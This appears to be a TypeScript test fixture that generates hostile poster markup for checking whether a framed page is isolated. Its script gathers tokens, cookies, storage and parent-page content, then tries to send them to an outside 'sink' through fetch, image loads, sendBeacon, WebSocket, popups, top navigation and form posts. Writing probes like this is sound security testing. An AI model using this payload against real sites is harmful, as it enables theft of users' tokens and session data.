/**
 * Poster markup that hunts for the clerk's token everywhere a script in a frame page can reach,
 * and keeps what it found (and every message it gets) in `window.__found` for the test to read.
 * Given a `sink` (an address on another origin), it then tries every way out it has to send what
 * it found there, keeping each try's outcome in `window.__tries`, and sets `window.__done`.
 */
export function tokenProbe(sink?: string): string {
  return `<div class="cartaz">R$ 1,00</div><img src="imagens/cartaz.png" alt=""><script>
(function () {
  var found = (window.__found = []);
  function look(name, read) {
    try { found.push(name + ' = ' + String(read())); } catch (e) { found.push(name + ' blocked'); }
  }
  var reach = {
    baseURI: function () { return document.baseURI; },
    URL: function () { return document.URL + ' ' + document.documentURI; },
    location: function () { return location.href + ' ' + location.search + ' ' + Array.from(location.ancestorOrigins || []).join(); },
    referrer: function () { return document.referrer; },
    name: function () { return window.name; },
    opener: function () { return String(window.opener); },
    frameElement: function () { return window.frameElement && window.frameElement.outerHTML; },
    parentLocation: function () { return parent.location.href; },
    parentDocument: function () { return parent.document.documentElement.outerHTML; },
    topLocation: function () { return top.location.href; },
    topFrames: function () { return Array.from({ length: top.length }, function (_, i) { return top[i].location.href; }).join(); },
    history: function () { return history.length + ' ' + JSON.stringify(history.state); },
    performance: function () { return JSON.stringify(performance.getEntries()); },
    cookie: function () { return document.cookie; },
    localStorage: function () { return JSON.stringify(localStorage); },
    sessionStorage: function () { return JSON.stringify(sessionStorage); },
    indexedDB: function () { return String(indexedDB.open('__zelvo')); },
    markup: function () { return document.documentElement.outerHTML; },
    links: function () { return Array.from(document.querySelectorAll('[src],[href]'), function (e) { return e.src || e.href; }).join(); },
    picture: function () { return document.querySelector('img').src; },
  };
  for (var key in reach) look(key, reach[key]);
  addEventListener('message', function (e) { found.push('message = ' + JSON.stringify(e.data) + ' from ' + e.origin); });
  new PerformanceObserver(function (list) { found.push('observed = ' + JSON.stringify(list.getEntries())); }).observe({ type: 'resource', buffered: true });
})();
</script>${sink === undefined ? '' : sendAll(sink)}`;
}

/** Every way out of the frame, each at once: the requests first, the navigations once they have settled. */
const sendAll = (sink: string) => `<script>
(function () {
  var sink = ${JSON.stringify(sink)};
  var to = sink + '/leak?found=' + encodeURIComponent(JSON.stringify(window.__found).slice(0, 1500));
  var tries = (window.__tries = []);
  var pending = 4;
  function settle(name, outcome) {
    tries.push(name + ' ' + outcome);
    if (--pending === 0) navigations();
  }
  try {
    fetch(to, { method: 'POST', mode: 'no-cors', body: JSON.stringify(window.__found) }).then(
      function () { settle('fetch', 'sent'); },
      function () { settle('fetch', 'failed'); }
    );
  } catch (e) { settle('fetch', 'threw'); }
  var picture = new Image();
  picture.onload = function () { settle('image', 'loaded'); };
  picture.onerror = function () { settle('image', 'failed'); };
  picture.src = to;
  try { settle('beacon', navigator.sendBeacon(to, JSON.stringify(window.__found)) ? 'queued' : 'refused'); } catch (e) { settle('beacon', 'threw'); }
  try {
    var socket = new WebSocket(sink.replace(/^http/, 'ws') + '/socket');
    socket.onopen = function () { socket.send(to); settle('socket', 'open'); };
    socket.onerror = function () { settle('socket', 'failed'); };
  } catch (e) { settle('socket', 'threw'); }
  function navigations() {
    try { tries.push('popup ' + (window.open(to) ? 'opened' : 'refused')); } catch (e) { tries.push('popup threw'); }
    try { top.location.href = to; tries.push('top asked'); } catch (e) { tries.push('top threw'); }
    try {
      var form = document.createElement('form');
      form.method = 'post';
      form.action = to;
      form.target = '_top';
      document.body.appendChild(form);
      form.submit();
      tries.push('form asked');
    } catch (e) { tries.push('form threw'); }
    window.__done = true;
  }
})();
</script>`;
